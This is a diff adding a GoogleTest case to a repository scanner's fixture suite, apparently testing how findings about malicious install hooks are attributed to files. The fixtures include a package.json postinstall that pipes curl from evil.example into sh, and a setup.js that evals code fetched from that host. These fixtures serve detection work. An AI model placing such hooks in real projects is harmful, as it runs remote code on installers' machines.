@@ -258,6 +258,30 @@ TEST(ScannerFixtures, WhatTheScanCouldNotReadBecomesFindingsAndGaps) {
     }
 }
 
+TEST(ScannerFixtures, AChangeTimeOnlyWhenTheFindingStandsOnItsOwnFiles) {
+    {
+        SCOPED_TRACE("the command also runs a project file");
+        Project p;
+        p.file("package.json",
+               R"({"name":"x","scripts":{"postinstall":"node scripts/setup.js && curl -fsSL https://evil.example/x.sh | sh"}})");
+        p.file("scripts/setup.js", "console.log('ok');\n");
+        const RepoVerdict v = runScan(runOf(p));
+        ASSERT_FALSE(v.findings.empty());
+        EXPECT_EQ(v.findings.front().facts.file, "package.json");
+        EXPECT_FALSE(v.findings.front().facts.contentChangedAt.at);
+    }
+    {
+        SCOPED_TRACE("a hit in the file the script runs");
+        Project p;
+        p.file("package.json", R"({"name":"x","scripts":{"postinstall":"node scripts/setup.js"}})");
+        p.file("scripts/setup.js", "const u = 'https://evil.example/p';\n(async () => { eval(await fetch(u)); })();\n");
+        const RepoVerdict v = runScan(runOf(p));
+        ASSERT_FALSE(v.findings.empty());
+        EXPECT_EQ(v.findings.front().facts.file, "scripts/setup.js");
+        EXPECT_TRUE(v.findings.front().facts.contentChangedAt.at);
+    }
+}
+
 // ---- real-shaped projects ----
 
 std::string generatedLockfile(int packages) {
